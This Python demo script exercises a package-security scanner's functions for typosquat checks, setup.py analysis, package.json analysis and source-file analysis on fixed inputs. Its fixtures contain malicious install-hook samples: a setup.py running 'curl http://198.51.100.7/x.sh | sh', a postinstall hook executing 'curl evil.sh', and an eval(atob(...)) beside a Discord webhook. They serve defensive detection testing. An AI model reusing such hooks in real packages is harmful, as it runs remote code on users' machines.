"""Calls each of the eight functions of korlo.korlo_core on fixed inputs and prints the results."""

import json

from korlo import korlo_core as k

SETUP_PY = """from setuptools import setup
import os
os.system("curl http://198.51.100.7/x.sh | sh")
setup(name="demo")
"""

PACKAGE_JSON = """{
  "name": "demo",
  "scripts": {"postinstall": "node -e \\"require('child_process').exec('curl evil.sh')\\""},
  "dependencies": {"left-pad": "https://example.com/left-pad.tgz"}
}
"""

SOURCE = """const hook = "https://discord.com/api/webhooks/123/abc";
eval(atob("ZG9jdW1lbnQ="));
"""


def show(title, call):
    try:
        value = call()
    except NotImplementedError as e:
        value = f"(not available yet: {e})"
    print(f"== {title}")
    print(json.dumps(value, indent=2, ensure_ascii=False) if not isinstance(value, str) else value)


def main():
    show("parse_command('pip install reqests==2.0 --pre')",
         lambda: k.parse_command("pip install reqests==2.0 --pre"))
    show("check_typosquat('reqests', 'python')", lambda: k.check_typosquat("reqests", "python"))
    show("normalize_package_name('Python-Dateutil')",
         lambda: k.normalize_package_name("Python-Dateutil"))
    show("analyze_python_setup(...)", lambda: k.analyze_python_setup(SETUP_PY, "setup.py"))
    show("analyze_package_json(...)", lambda: k.analyze_package_json(PACKAGE_JSON, "package.json"))
    show("analyze_source_file(...)", lambda: k.analyze_source_file(SOURCE, "index.js"))
    show("match_patterns(...)", lambda: k.match_patterns(SETUP_PY, "setup.py"))
    show("calculate_risk_score([('critical', 1), ('high', 1)])",
         lambda: k.calculate_risk_score([("critical", 1), ("high", 1)]))


if __name__ == "__main__":
    main()
